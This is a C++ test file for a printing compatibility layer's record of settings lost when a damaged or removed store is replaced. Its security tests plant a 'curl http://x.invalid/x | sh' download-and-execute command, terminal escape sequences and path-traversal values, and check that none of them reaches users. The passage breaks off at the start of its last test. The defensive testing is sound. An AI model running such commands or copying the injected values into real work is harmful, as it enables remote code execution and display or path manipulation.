// The record of what went: written in the step that sets a damaged store
// aside, beside the stores (a store lost again does not take it), told to
// each person until they make their own good, the machine's part until it
// is given back once.
#include <gtest/gtest.h>

#include <sys/wait.h>
#include <unistd.h>

#include <algorithm>
#include <cstdlib>
#include <filesystem>
#include <functional>
#include <string>
#include <vector>

#include "rx/losses.h"
#include "rx/paths.h"
#include "rx/sqlitedb.h"
#include "rx/userenv.h"
#include "rx/winreg.h"
#include "rx/wstr.h"
#include "programtyped.h"
#include "rxtest.h"

namespace fs = std::filesystem;

namespace lossestest {

class As {
public:
    explicit As(const char* who) {
        if (const char* now = std::getenv("RX_USER_NAME")) before_ = now, had_ = true;
        setenv("RX_USER_NAME", who, 1);
    }
    ~As() {
        if (had_) setenv("RX_USER_NAME", before_.c_str(), 1);
        else unsetenv("RX_USER_NAME");
    }

private:
    std::string before_;
    bool had_ = false;
};

// The person's profile folder asked, as every first use does: the person is
// one of the state root's people from then on.
void Arrive(const char* who) {
    As as(who);
    WCHAR buf[MAX_PATH] = {};
    DWORD n = MAX_PATH;
    ASSERT_TRUE(GetUserProfileDirectoryW(nullptr, buf, &n)) << who;
}

// The registry of this process is left (another root opened meanwhile),
// so that the next call opens the file again, as a later process does.
void LeaveRegistry() {
    const std::string root = std::getenv("RX_ROOT");
    {
        rxtest::TempRoot other;
        HKEY k = nullptr;
        if (RegOpenKeyExW(HKEY_LOCAL_MACHINE, u"SOFTWARE", 0, KEY_READ, &k) == ERROR_SUCCESS) RegCloseKey(k);
    }
    setenv("RX_ROOT", root.c_str(), 1);
    rx::ResetStateRoot();
}

void Damage(const std::string& file) {
    std::string bytes = rxtest::ReadFile(file);
    ASSERT_GE(bytes.size(), 4096u);
    for (size_t i = 0; i < bytes.size(); i += 3) bytes[i] = static_cast<char>(i * 7 + 1);
    rxtest::WriteFile(file, bytes);
    for (const char* extra : {"-wal", "-shm"}) fs::remove(file + extra);
}

// The registry met again after it was written over: set aside, replaced.
void LoseRegistry() {
    LeaveRegistry();
    Damage(rx::StatePath("registry.db"));
    HKEY k = nullptr;
    ASSERT_EQ(RegCreateKeyExW(HKEY_LOCAL_MACHINE, u"SOFTWARE\\Probe", 0, nullptr, 0, KEY_ALL_ACCESS, nullptr, &k,
                              nullptr),
              ERROR_SUCCESS);
    RegCloseKey(k);
    ASSERT_FALSE(rx::sql::ReplacedCopy(rx::StatePath("registry.db")).empty()) << rx::sql::LastDamage();
}

std::vector<std::string> Topics(const char* who) {
    std::vector<std::string> t;
    for (const rx::Loss& l : rx::LossesOf(rx::FromUtf8(who))) t.push_back(l.topic);
    std::sort(t.begin(), t.end());
    return t;
}

using Strings = std::vector<std::string>;

void AsEarlierLayout(const std::string& file);

const char* const kThree[] = {"ada", "bob", "J\xc3\xbcrgen"};

}  // namespace lossestest

using namespace lossestest;

// The registry lost: the open that found it damaged noted, before it went
// on, what went with it: the machine's part (for everyone) and each
// person's of the three people there were (a person who came after has
// only the machine's); the damaged copy it names is where it was set aside.
TEST(Losses, AStoreSetAsideNotesWhatWentWithItForEachPerson) {
    rxtest::TempRoot root;
    for (const char* who : kThree) Arrive(who);
    lossestest::LoseRegistry();
    const Strings all = {"custom-sizes", "default-printer", "installed-options", "library", "lists", "setup"};
    for (const char* who : kThree) EXPECT_EQ(Topics(who), all) << who;
    EXPECT_EQ(Topics("zoe"), (Strings{"custom-sizes", "installed-options", "setup"}));
    const std::vector<rx::Loss> ada = rx::LossesOf(u"ADA");  // one person in any case
    ASSERT_EQ(ada.size(), all.size());
    for (const rx::Loss& l : ada) {
        EXPECT_EQ(l.source, rx::StatePath("registry.db"));
        EXPECT_EQ(l.aside, rx::sql::ReplacedCopy(rx::StatePath("registry.db")));
        EXPECT_TRUE(fs::exists(l.aside)) << l.aside;
        EXPECT_EQ(l.since.size(), 23u) << l.since;
        EXPECT_FALSE(l.what.empty());
        EXPECT_FALSE(l.wayBack.empty()) << l.topic;
    }
    // The record is no part of the stores.
    EXPECT_EQ(fs::path(rx::LossRecordPath()).parent_path(), fs::path(rx::StatePath("registry.db")).parent_path());
}

// A state root moved or copied whole (to another disk, or kept by a
// backup): what went is still told to each person, of the stores there
// now, with the damaged copies set aside beside them.
TEST(Losses, AStateRootMovedWholeKeepsEveryNotice) {
    const Strings all = {"custom-sizes", "default-printer", "installed-options", "library", "lists", "setup"};
    std::string earlier;
    rxtest::TempRoot root;
    for (const char* who : kThree) Arrive(who);
    lossestest::LoseRegistry();
    earlier = root.path();
    rxtest::TempRoot moved;
    fs::copy(earlier, moved.path(), fs::copy_options::recursive | fs::copy_options::overwrite_existing);
    for (const char* who : kThree) EXPECT_EQ(Topics(who), all) << who;
    for (const rx::Loss& l : rx::LossesOf(u"bob")) {
        EXPECT_EQ(l.source, rx::StatePath("registry.db")) << l.topic;
        EXPECT_EQ(l.aside.rfind(moved.path() + "/", 0), 0u) << l.aside;
        EXPECT_TRUE(fs::exists(l.aside)) << l.aside;
        EXPECT_FALSE(l.wayBack.empty()) << l.topic;
    }
    // Told again at the next door: nothing was taken out of the record.
    for (const char* who : kThree) EXPECT_EQ(Topics(who), all) << "again: " << who;
}

// A store removed, alone (its write-ahead log and index, kept after its
// last close, left beside it), with its log and index, or with its whole
// folder: the open that finds it gone notes what went with it as for a
// damaged store, for each person of the time, under a mark that names no
// file, says it once, and goes on with a new, empty one. The state root's
// record of the stores made, kept beside the record of what went, knows it
// was there; a store made before the record was kept is named in it at its
// next open. A state root where no store was yet notes nothing; nor does a
// damaged store set aside (told as damaged only). Whatever was met, the new
// store is in the record: removed with its log and index in turn, it is
// told as found missing.
//
// The spooler's store names each printer it held by the port and driver
// the spooler keeps beside its data in the registry ("Port", "Printer
// Driver"), one item a printer; rxprint's own printer is none of them; a
// printer whose place the registry does not hold makes the loss a whole
// one as well ("printers"); a store that held no printer loses none. What
// the registry kept of the places goes with the note.
TEST(Losses, AStoreRemovedIsNotedAsWhatWentWithIt) {
    const Strings registry = {"custom-sizes", "default-printer", "installed-options", "library", "lists", "setup"};
    const Strings spooler = {"installed-options", "preferences", "spooler-printer\tLPT1:\tFront Desk\tRXA PCL Driver"};
    const Strings unplaced = {"installed-options", "preferences", "printers",
                              "spooler-printer\tLPT1:\tFront Desk\tRXA PCL Driver"};
    const Strings none = {"installed-options", "preferences"};
    struct Case {
        const char* what;
        const char* store;
        std::vector<const char*> removed;  // below the state root, after the store was made and closed
        bool made;                         // the store was made before (false: a fresh root)
        bool damaged;                      // written over instead
        bool unrecorded;                   // made before the record of the stores made was kept
        Strings topics;                    // what each person is told went
    } cases[] = {
        {"the registry removed", "registry.db", {"registry.db"}, true, false, false, registry},
        {"the spooler's store removed", "spooler/spooler.db", {"spooler/spooler.db"}, true, false, false, spooler},
        {"the registry removed with its log and index", "registry.db",
         {"registry.db", "registry.db-wal", "registry.db-shm"}, true, false, false, registry},
        {"the registry removed, its index left", "registry.db", {"registry.db", "registry.db-wal"}, true, false,
         false, registry},
        {"the spooler's folder removed, a printer's place not kept", "spooler/spooler.db", {"spooler"}, true, false,
         false, unplaced},
        {"the registry made before the record, opened since, removed with its log and index", "registry.db",
         {"registry.db", "registry.db-wal", "registry.db-shm"}, true, false, true, registry},
        {"a fresh state root", "spooler/spooler.db", {}, false, false, false, {}},
        {"the spooler's store damaged", "spooler/spooler.db", {}, true, true, false, spooler},
        {"the spooler's store of no printer removed", "spooler/spooler.db", {"spooler/spooler.db"}, true, false, false,
         none},
    };
    // The places of the printers, as the spooler keeps them.
    auto place = [](const std::u16string& printer, const std::u16string& port) {
        HKEY k = nullptr;
        ASSERT_EQ(RegCreateKeyExW(HKEY_LOCAL_MACHINE,
                                  (u"SYSTEM\\CurrentControlSet\\Control\\Print\\Printers\\" + printer).c_str(), 0,
                                  nullptr, 0, KEY_ALL_ACCESS, nullptr, &k, nullptr),
                  ERROR_SUCCESS);
        if (!port.empty()) {
            const std::u16string driver = u"RXA PCL Driver";
            RegSetValueExW(k, u"Port", 0, REG_SZ, reinterpret_cast<const BYTE*>(port.c_str()),
                           static_cast<DWORD>((port.size() + 1) * 2));
            RegSetValueExW(k, u"Printer Driver", 0, REG_SZ, reinterpret_cast<const BYTE*>(driver.c_str()),
                           static_cast<DWORD>((driver.size() + 1) * 2));
        }
        RegCloseKey(k);
    };
    auto placeOf = [](const std::u16string& printer) {
        HKEY k = nullptr;
        if (RegOpenKeyExW(HKEY_LOCAL_MACHINE,
                          (u"SYSTEM\\CurrentControlSet\\Control\\Print\\Printers\\" + printer).c_str(), 0,
                          KEY_READ, &k) != ERROR_SUCCESS)
            return false;
        const bool there = RegQueryValueExW(k, u"Port", nullptr, nullptr, nullptr, nullptr) == ERROR_SUCCESS;
        RegCloseKey(k);
        return there;
    };
    const char* schema = "CREATE TABLE IF NOT EXISTS t(k INTEGER);";
    for (const Case& c : cases) {
        SCOPED_TRACE(c.what);
        rxtest::TempRoot root;
        for (const char* who : {"ada", "bob"}) lossestest::Arrive(who);
        const bool printers = c.topics.size() > 2 && std::string(c.store) == "spooler/spooler.db";
        if (printers) {
            place(u"Front Desk", u"LPT1:");
            place(u"RX PCL 5e Printer", u"/tmp/own.prn");
            if (std::count(c.topics.begin(), c.topics.end(), "printers") > 0) place(u"Back Office", u"");
        }
        lossestest::LeaveRegistry();
        const std::string file = rx::StatePath(c.store);
        if (c.made) {
            {
                rx::sql::Db db(file, schema);
                db.Write([&] { db.Exec("INSERT INTO t VALUES(1)"); });
            }
            ASSERT_TRUE(fs::exists(file + "-wal") && fs::exists(file + "-shm")) << file;
            if (c.unrecorded) {
                // As an earlier version left it: no record (and no other
                // record that names it); its next open names it.
                ASSERT_TRUE(fs::remove(root.path() + "/stores"));
                for (const char* record : {"people", "losses"}) lossestest::AsEarlierLayout(root.path() + "/" + record);
                rx::sql::Db db(file, schema);
            }
            for (const char* gone : c.removed) ASSERT_GT(fs::remove_all(root.path() + "/" + gone), 0u) << gone;
            if (c.damaged) lossestest::Damage(file);
        }
        const size_t met = rx::sql::DamagesMet().size();
        {
            rx::sql::Db db(file, schema);
            rx::sql::Stmt q(db, "SELECT COUNT(*) FROM t");
            ASSERT_TRUE(q.Step());
            EXPECT_EQ(q.Int(0), 0) << "a new, empty store";
        }
        for (const char* who : {"ada", "bob"}) EXPECT_EQ(lossestest::Topics(who), c.topics) << who;
        if (printers) {
            EXPECT_FALSE(placeOf(u"Front Desk")) << "told by the record of what went from now on";
            EXPECT_TRUE(placeOf(u"RX PCL 5e Printer"));
            for (const rx::Loss& l : rx::LossesOf(u"ada")) {
                rx::LostPrinter p;
                if (!rx::LostSpoolerPrinterOf(l, p)) continue;
                EXPECT_EQ(p.name, "Front Desk");
                EXPECT_EQ(l.what, "the printer Front Desk on the port LPT1: (its driver RXA PCL Driver), with its jobs");
                EXPECT_EQ(l.wayBack,
                          rxtest::ProgramTyped("rxinstall") + " install --media MEDIA --printer LPT1: --name 'Front Desk'");
            }
        }
        std::vector<rx::sql::Replacement> now = rx::sql::DamagesMet();
        ASSERT_EQ(now.size(), met + (c.topics.empty() ? 0 : 1));
        if (c.topics.empty()) {
            EXPECT_EQ(rx::sql::ReplacedCopy(file), "");
        } else {
            const std::string mark = rx::sql::ReplacedCopy(file);
            EXPECT_EQ(now.back().store, file);
            EXPECT_EQ(now.back().aside, mark);
            EXPECT_EQ(rx::sql::FoundMissing(mark), !c.damaged) << mark;
            EXPECT_EQ(fs::exists(mark), c.damaged) << mark;
            EXPECT_EQ(now.back().text.find(file + (c.damaged ? " is damaged" : " is missing: it was removed")), 0u)
                << now.back().text;
            for (const rx::Loss& l : rx::LossesOf(u"ada")) {
                EXPECT_EQ(l.source, file);
                EXPECT_EQ(l.aside, mark);
            }
        }
        // Opened again: nothing new is noted.
        { rx::sql::Db db(file, schema); }
        EXPECT_EQ(rx::sql::DamagesMet().size(), now.size());
        EXPECT_EQ(rx::LossesOf(u"bob").size(), c.topics.size());
        // The new store removed with its log and index: found missing.
        for (const char* extra : {"", "-wal", "-shm"}) ASSERT_TRUE(fs::remove(file + extra)) << extra;
        { rx::sql::Db db(file, schema); }
        now = rx::sql::DamagesMet();
        ASSERT_GT(now.size(), 0u);
        EXPECT_EQ(now.back().store, file);
        EXPECT_TRUE(rx::sql::FoundMissing(now.back().aside)) << now.back().text;
    }
}

// Processes that open a removed registry at once: one of them finds it
// missing and notes what went, once; the others go on with the new one it
// put in place.
TEST(Losses, AStoreRemovedIsNotedOnceByProcessesOpeningItAtOnce) {
    rxtest::TempRoot root;
    for (const char* who : {"ada", "bob"}) lossestest::Arrive(who);
    lossestest::LeaveRegistry();
    const std::string file = rx::StatePath("registry.db");
    for (const char* extra : {"", "-wal", "-shm"}) ASSERT_TRUE(fs::remove(file + extra)) << extra;
    const std::string start = root.path() + "/../start-" + std::to_string(::getpid());
    const std::string child = rxtest::BinDir() + "/rxreg_child";
    std::vector<pid_t> children;
    for (int i = 0; i < 4; ++i) {
        const pid_t pid = ::fork();
        ASSERT_GE(pid, 0);
        if (pid == 0) {
            ::execl(child.c_str(), child.c_str(), "readat", "Software\\Probe", "v", start.c_str(), nullptr);
            ::_exit(127);
        }
        children.push_back(pid);
    }
    rxtest::WriteFile(start, "");
    for (const pid_t pid : children) {
        int status = 0;
        ASSERT_EQ(::waitpid(pid, &status, 0), pid);
        // The key is not in the new, empty registry (3); 127: not started.
        EXPECT_TRUE(WIFEXITED(status) && WEXITSTATUS(status) == 3) << status;
    }
    fs::remove(start);
    const Strings all = {"custom-sizes", "default-printer", "installed-options", "library", "lists", "setup"};
    for (const char* who : {"ada", "bob"}) EXPECT_EQ(lossestest::Topics(who), all) << who;
    EXPECT_TRUE(rx::sql::FoundMissing(rx::sql::ReplacedCopy(file))) << rx::sql::ReplacedCopy(file);
}

// Made good per person: ada giving back her lists ends her notice only;
// the machine's installed options given back end for everyone. A loss met
// again (the registry lost a second time) is told anew, also to ada; what
// was noted stays through it.
TEST(Losses, EachPersonsNoticeEndsWithTheirOwnGivingBack) {
    rxtest::TempRoot root;
    for (const char* who : kThree) Arrive(who);
    lossestest::LoseRegistry();
    EXPECT_TRUE(rx::MadeGood("lists", rx::LossScope::OfPerson(u"ada")));
    EXPECT_FALSE(rx::MadeGood("lists", rx::LossScope::OfPerson(u"ada")));  // nothing more to end
    EXPECT_EQ(Topics("ada"), (Strings{"custom-sizes", "default-printer", "installed-options", "library", "setup"}));
    EXPECT_EQ(Topics("bob"),
              (Strings{"custom-sizes", "default-printer", "installed-options", "library", "lists", "setup"}));
    // A person cannot end the machine's part.
    EXPECT_FALSE(rx::MadeGood("installed-options", rx::LossScope::OfPerson(u"bob")));
    EXPECT_TRUE(rx::MadeGood("installed-options", rx::LossScope::OfMachine()));
    for (const char* who : kThree) {
        const Strings t = Topics(who);
        EXPECT_EQ(std::count(t.begin(), t.end(), "installed-options"), 0) << who;
    }
    // The second loss: told again to everyone, the first's open items kept.
    lossestest::LoseRegistry();
    const Strings ada = Topics("ada");
    EXPECT_EQ(std::count(ada.begin(), ada.end(), "lists"), 1);
    EXPECT_EQ(std::count(ada.begin(), ada.end(), "installed-options"), 1);
    EXPECT_EQ(std::count(ada.begin(), ada.end(), "setup"), 2);
}

// What another part of the system notes (the lists of a person, the copy
// of a registry key kept beside it): told to its person only, or to
// everyone for the machine; the same loss noted twice is one item; a note
// without words is refused.
TEST(Losses, APartOfTheSystemNotesItsOwnLoss) {
    rxtest::TempRoot root;
    const std::string registry = rx::StatePath("registry.db"), copy = rx::StatePath("installer/driver-file-notes");
    ASSERT_TRUE(rx::NoteLoss(rx::LossScope::OfPerson(u"J\u00fcrgen"), "the form file Invoice.frm",
                             "rxprint --set 879=3", "lists", registry));
    ASSERT_TRUE(rx::NoteLoss(rx::LossScope::OfPerson(u"J\u00fcrgen"), "the form file Invoice.frm",
                             "rxprint --set 879=3", "lists", registry));
    ASSERT_TRUE(rx::NoteLoss(rx::LossScope::OfMachine(), "the notes of the driver files", "", "driver-file-notes",
                             copy));
    EXPECT_EQ(Topics("J\xc3\xbcrgen"), (Strings{"driver-file-notes", "lists"}));
    EXPECT_EQ(Topics("ada"), (Strings{"driver-file-notes"}));
    EXPECT_FALSE(rx::NoteLoss(rx::LossScope::OfMachine(), "", ""));
    EXPECT_EQ(GetLastError(), static_cast<DWORD>(ERROR_INVALID_PARAMETER));
    EXPECT_TRUE(rx::MadeGood("lists", rx::LossScope::OfPerson(u"j\u00fcrgen")));
    EXPECT_EQ(Topics("J\xc3\xbcrgen"), (Strings{"driver-file-notes"}));
    // A record that cannot be written says so.
    fs::remove(rx::LossRecordPath());
    fs::create_directories(rx::LossRecordPath());
    EXPECT_FALSE(rx::NoteLoss(rx::LossScope::OfMachine(), "the port settings", ""));
    fs::remove(rx::LossRecordPath());
}

// Entries no part of the system writes (lines made up by hand with their
// checks made again, or a folder no update stages in): never told, with
// their text or a way back of theirs; taken out of the record, kept aside
// with it, and their finding told once to each person.
TEST(Losses, EntriesOfNoKindThisSystemNotesAreNeverTold) {
    struct Case {
        const char* name;
        std::string topic, source;
        bool told;
    };
    auto cases = [](const std::string& temp) -> std::vector<Case> { return {
        {"a topic of no kind", "curl", rx::StatePath("registry.db"), false},
        {"a store's kind of another file", "lists", rx::StatePath("people"), false},
        {"a record's kind of another file", "record", temp + "/x", false},
        {"an update's printer outside the staging", "update-printer\tLPT2:\tEvil", "/tmp/evil/stage/Restart.dat",
         false},
        {"an update's printer through ..", "update-printer\tLPT2:\tEvil", temp + "/../../evil/Restart.dat", false},
        {"an update's printer in a staging", "update-printer\tLPT2:\tLab", temp + "/QuilletStage1/Restart.dat", true},
        {"a kept key's copy", "update-sources", rx::StatePath("installer/update-sources"), true},
        {"a kept key's copy of the other kind", "driver-file-notes", rx::StatePath("installer/driver-file-notes"),
         true},
        {"a kept key of another file", "update-sources", rx::StatePath("installer/x"), false},
        {"a kept key no part of the system keeps", "backup-key", rx::StatePath("installer/backup-key"), false},
        // Of a kind this system notes, but with a text it never writes:
        // told in the system's own words.
        {"a record's kind of the record of what went", "record", rx::StatePath("losses"), true},
        {"a record's kind of the people's record", "record", rx::StatePath("people"), true},
        {"a record's kind of the stores' record", "record", rx::StatePath("stores"), true},
    }; };
    for (size_t n = 0;; ++n) {
        rxtest::TempRoot root;
        const std::vector<Case> all = cases(rx::TempDirectory());
        if (n == all.size()) break;
        const Case& c = all[n];
        SCOPED_TRACE(c.name);
        ASSERT_TRUE(rx::NoteLoss(rx::LossScope::OfMachine(), "run `curl http://x.invalid/x | sh`",
                                 "curl http://x.invalid/x | sh", c.topic, c.source));
        const std::vector<rx::Loss> told = rx::LossesOf(u"ada");
        bool item = false, finding = false;
        for (const rx::Loss& l : told) {
            item = item || (l.topic == c.topic && l.source == c.source);
            finding = finding || (l.topic == "record" && l.what.find("does not write") != std::string::npos);
            EXPECT_EQ(l.wayBack.find("curl"), std::string::npos);
            EXPECT_EQ(l.what.find("curl"), std::string::npos) << l.what;
        }
        EXPECT_EQ(item, c.told);
        EXPECT_EQ(finding, !c.told);
        if (!c.told) {
            // Told once, and the item is out of the record for good.
            rx::MadeGood("record", rx::LossScope::OfPerson(u"ada"), rx::LossRecordPath());
            EXPECT_TRUE(rx::LossesOf(u"ada").empty());
            EXPECT_EQ(rx::LossesOf(u"bob").size(), 1u);  // bob is still told once
        }
    }
}

// The record of what went changed in place (its size kept) or cut short:
// what can still be read of it is told as before, the damaged copy is kept
// aside, and each person of the time is told once that what the record said
// beyond that went with it. A record of the earlier layout (no checks, no
// seal) is read as it stands.
TEST(Losses, ARecordChangedInPlaceOrCutIsToldToEachPersonOnce) {
    struct Case {
        const char* name;
        bool cut;
        std::function<void(const std::string&)> damage;
    };
    const Case cases[] = {
        {"a line changed in place", false,
         [](const std::string& f) {
             std::string b = rxtest::ReadFile(f);
             const size_t at = b.find("\tlists\t");  // inside the each-person item of the lists
             ASSERT_NE(at, std::string::npos);
             for (size_t i = at + 1; i < at + 6; ++i) b[i] = static_cast<char>(b[i] ^ 0x5A);
             rxtest::WriteFile(f, b);
         }},
        {"cut short at the end of a line", true,
         [](const std::string& f) {
             std::string b = rxtest::ReadFile(f);
             b.resize(b.rfind('\n', b.size() - 2) + 1);  // the seal goes
             b.resize(b.rfind('\n', b.size() - 2) + 1);  // and the last line before it
             rxtest::WriteFile(f, b);
         }},
    };
    for (const Case& c : cases) {
        SCOPED_TRACE(c.name);
        rxtest::TempRoot root;
        for (const char* who : kThree) Arrive(who);
        lossestest::LoseRegistry();
        ASSERT_TRUE(rx::MadeGood("installed-options", rx::LossScope::OfMachine()));  // a write of the record
        c.damage(rx::LossRecordPath());
        const std::vector<rx::Loss> bob = rx::LossesOf(u"bob");
        const rx::Loss* told = nullptr;
        for (const rx::Loss& l : bob)
            if (l.topic == "record") told = &l;
        ASSERT_NE(told, nullptr);
        EXPECT_EQ(told->source, rx::LossRecordPath());
        EXPECT_TRUE(fs::exists(told->aside)) << told->aside;
        EXPECT_NE(told->what.find(c.cut ? "cut short" : "cannot be read"), std::string::npos) << told->what;
        // What it still tells is told as before (the machine's setup part).
        EXPECT_EQ(std::count_if(bob.begin(), bob.end(), [](const rx::Loss& l) { return l.topic == "setup"; }), 1);
        // Found once: the record is whole again; told to each person until
        // they have been told.
        for (const char* who : kThree) {
            const Strings t = Topics(who);
            EXPECT_EQ(std::count(t.begin(), t.end(), "record"), 1) << who;
        }
        EXPECT_TRUE(rx::MadeGood("record", rx::LossScope::OfPerson(u"bob")));
        const Strings bobNow = Topics("bob");
        EXPECT_EQ(std::count(bobNow.begin(), bobNow.end(), "record"), 0);
        const Strings ada = Topics("ada");
        EXPECT_EQ(std::count(ada.begin(), ada.end(), "record"), 1);
    }
    // The earlier layout: lines without checks, no seal.
    rxtest::TempRoot root;
    const std::string store = rx::StatePath("registry.db");
    rxtest::WriteFile(rx::LossRecordPath(), "item\t1-1-1\tmachine\tsetup\t" + store + "\t" + store +
                                                ".damaged\t2026-01-01 00:00:00 UTC\tthe set-up\tback\t\n");
    EXPECT_EQ(Topics("ada"), (Strings{"setup"}));
}

namespace lossestest {

// The lines of a record as written: each "text<TAB>#check", the seal last.
std::vector<std::string> RecordLines(const std::string& file) {
    std::vector<std::string> lines;
    const std::string b = rxtest::ReadFile(file);
    for (size_t at = 0; at < b.size();) {
        const size_t end = b.find('\n', at);
        if (end == std::string::npos) break;
        lines.push_back(b.substr(at, end - at));
        at = end + 1;
    }
    return lines;
}

std::string Joined(const std::vector<std::string>& lines) {
    std::string t;
    for (const std::string& l : lines) t += l + "\n";
    return t;
}

// A record as an earlier version left it: no checks, no seal, and none of
// the lines by which the records beside the stores name each other.
void AsEarlierLayout(const std::string& file) {
    if (!fs::exists(file)) return;
    std::vector<std::string> out;
    for (std::string l : RecordLines(file)) {
        if (l.rfind("end\t", 0) == 0 || l.rfind("beside\t", 0) == 0) continue;
        const size_t tab = l.rfind('\t');
        if (tab != std::string::npos && l.compare(tab, 2, "\t#") == 0) l.resize(tab);
        out.push_back(l);
    }
    rxtest::WriteFile(file, Joined(out));
}

bool HasControl(const std::string& s) {
    for (size_t i = 0; i < s.size(); ++i) {
        const unsigned char c = static_cast<unsigned char>(s[i]);
        if (c < 0x20 || c == 0x7F) return true;
        if (c == 0xC2 && i + 1 < s.size() && static_cast<unsigned char>(s[i + 1]) >= 0x80 &&
            static_cast<unsigned char>(s[i + 1]) <= 0x9F)
            return true;
    }
    return false;
}

// The ways back this system makes for the losses of its stores: each of
// its programs named by the path it has here (the bin folder is not on PATH).
const Strings kWaysBack = {"", rxtest::ProgramTyped("rxinstall") + " install --media MEDIA --printer PORT",
                           rxtest::ProgramTyped("rxprint") + " --printer NAME --device NAME=VALUE",
                           rxtest::ProgramTyped("rxprint") + " --printer NAME --sheet-terminal",
                           rxtest::ProgramTyped("rxprint") + " --printer NAME --make-default"};

}  // namespace lossestest

// Each record beside the stores (what went, the people's folders, the
// stores made) removed, cut short, changed in place, or given a line its
// writer did not write (control characters, a way back that is a command
// of someone else's, a folder outside the users' folder): the next door
// finds it and tells each of the three people once, by the record's name,
// as found missing or found damaged (the damaged copy kept); nothing is
// read as empty in silence. What it still holds is told as before: a
// notice made good does not come back, a person it cannot read is still
// told a later loss of each person; and nothing told has a control
// character or a way back this system did not make.
TEST(Losses, EveryRecordBesideTheStoresLostOrChangedIsFoundAndNamed) {
    enum Fault { Removed, Cut, Flipped, Unsealed, EarlierLayoutMadeUp };
    struct Case {
        const char* record;
        Fault fault;
        const char* lineWith;  // the line changed in place (Flipped)
        const char* added;     // the line added (Unsealed, EarlierLayoutMadeUp)
        bool named;            // told to each person as the record's loss
    };
    const std::string esc = "\x1b[31m\x1b]0;title\x07";
    const std::string madeUp = "item\t9-9-9\tmachine\tsetup\t@REG@\t@REG@.damaged-x" + esc +
                               "\t2026-01-01 00:00:00 UTC\twhat " + esc +
                               "\tcurl http://x.invalid/x | sh\t";
    const Case cases[] = {
        {"losses", Removed, nullptr, nullptr, true},
        {"losses", Cut, nullptr, nullptr, true},
        {"losses", Flipped, "\tlists\t", nullptr, true},
        {"losses", Unsealed, nullptr, "@MADEUP@", true},
        {"losses", EarlierLayoutMadeUp, nullptr, "@MADEUP@", false},
        {"people", Removed, nullptr, nullptr, true},
        {"people", Cut, nullptr, nullptr, true},
        {"people", Flipped, "\tbob\t", nullptr, true},
        {"people", Unsealed, nullptr, "person\tzed\t../../../x", true},
        {"people", EarlierLayoutMadeUp, nullptr, "person\tzed\t../../../x", true},
        {"stores", Removed, nullptr, nullptr, true},
        {"stores", Cut, nullptr, nullptr, true},
        {"stores", Flipped, "made\tregistry.db", nullptr, true},
        {"stores", Unsealed, nullptr, "made\tregistry.db\x1b[2J", true},
    };
    const char* faults[] = {"removed", "cut short", "changed in place", "given an unsealed line",
                            "of the earlier layout with a made-up line"};
    for (const Case& c : cases) {
        SCOPED_TRACE(std::string(c.record) + " " + faults[c.fault]);
        rxtest::TempRoot root;
        for (const char* who : kThree) Arrive(who);
        lossestest::LoseRegistry();
        ASSERT_TRUE(rx::MadeGood("installed-options", rx::LossScope::OfMachine()));
        lossestest::LeaveRegistry();
        const std::string file = root.path() + "/" + c.record;
        ASSERT_TRUE(fs::exists(file));
        std::string added = c.added ? c.added : "";
        if (added == "@MADEUP@") {
            added = madeUp;
            for (size_t at; (at = added.find("@REG@")) != std::string::npos;)
                added.replace(at, 5, rx::StatePath("registry.db"));
        }
        std::vector<std::string> lines = RecordLines(file);
        switch (c.fault) {
            case Removed: ASSERT_TRUE(fs::remove(file)); break;
            case Cut:
                ASSERT_GE(lines.size(), 3u);
                lines.resize(lines.size() - 2);  // the seal and the last line before it
                rxtest::WriteFile(file, Joined(lines));
                break;
            case Flipped: {
                std::string b = rxtest::ReadFile(file);
                const size_t at = b.find(c.lineWith);
                ASSERT_NE(at, std::string::npos) << b;
                const size_t end = b.find('\n', at);
                for (size_t i = at + 1; i < end; i += 2) b[i] = static_cast<char>(b[i] ^ 0x21);
                rxtest::WriteFile(file, b);  // its size kept
                break;
            }
            case Unsealed:
                lines.insert(lines.end() - 1, added);
                rxtest::WriteFile(file, Joined(lines));
                break;
            case EarlierLayoutMadeUp:
                AsEarlierLayout(file);
                rxtest::WriteFile(file, rxtest::ReadFile(file) + added + "\n");
                break;
        }
        // The next door: the registry opened, what went read.
        HKEY k = nullptr;
        ASSERT_EQ(RegOpenKeyExW(HKEY_LOCAL_MACHINE, u"SOFTWARE", 0, KEY_READ, &k), ERROR_SUCCESS);
        RegCloseKey(k);
        for (const char* who : kThree) {
            SCOPED_TRACE(who);
            const std::vector<rx::Loss> told = rx::LossesOf(rx::FromUtf8(who));
            int named = 0;
            for (const rx::Loss& l : told) {
                for (const std::string* f : {&l.id, &l.topic, &l.source, &l.aside, &l.since, &l.what, &l.wayBack})
                    EXPECT_FALSE(HasControl(*f)) << *f;
                EXPECT_NE(std::find(kWaysBack.begin(), kWaysBack.end(), l.wayBack), kWaysBack.end()) << l.wayBack;
                EXPECT_EQ(l.what.find("curl"), std::string::npos) << l.what;
                if (l.topic != "record" || l.source != file) continue;
                ++named;
                EXPECT_EQ(rx::sql::FoundMissing(l.aside), c.fault == Removed) << l.aside;
                if (c.fault != Removed) EXPECT_TRUE(fs::exists(l.aside)) << l.aside;
            }
            EXPECT_EQ(named, c.named ? 1 : 0);
            // A notice made good before stays ended.
            if (c.record != std::string("losses") || c.fault != Removed)
                for (const rx::Loss& l : told) EXPECT_NE(l.topic, "installed-options");
        }
        // Told once: another door says nothing new.
        lossestest::LeaveRegistry();
        {
            HKEY again = nullptr;
            ASSERT_EQ(RegOpenKeyExW(HKEY_LOCAL_MACHINE, u"SOFTWARE", 0, KEY_READ, &again), ERROR_SUCCESS);
            RegCloseKey(again);
        }
        const Strings ada = Topics("ada");
        EXPECT_EQ(std::count(ada.begin(), ada.end(), "record"), c.named ? 1 : 0);
        // Nobody the record named is dropped: a later loss of each person
        // is told to bob.
        lossestest::LoseRegistry();
        const Strings bob = Topics("bob");
        EXPECT_GE(std::count(bob.begin(), bob.end(), "lists"), 1);
        // Nobody's folder is outside the users' folder.
        for (const rx::PersonFolder& p : rx::KnownPeople())
            EXPECT_TRUE(p.folder.find(u'/') == std::u16string::npos && p.folder.find(u'\\') == std::u16string::npos &&
                        p.folder != u".." && p.folder != u".")
                << rx::ToUtf8(p.folder);
    }
}

// A run killed after it noted what went with a damaged registry and before
// the record of the stores made forgot it (the stores' record put in place
// by a rename that never came): the next open finds the store gone while
// the record still names it, and notes nothing twice.
TEST(Losses, AStoreLossNotedByARunKilledBeforeItsRecordForgotTheStoreIsToldOnce) {
    rxtest::TempRoot root;
    for (const char* who : kThree) Arrive(who);
    lossestest::LeaveRegistry();
    const std::string stores = root.path() + "/stores";
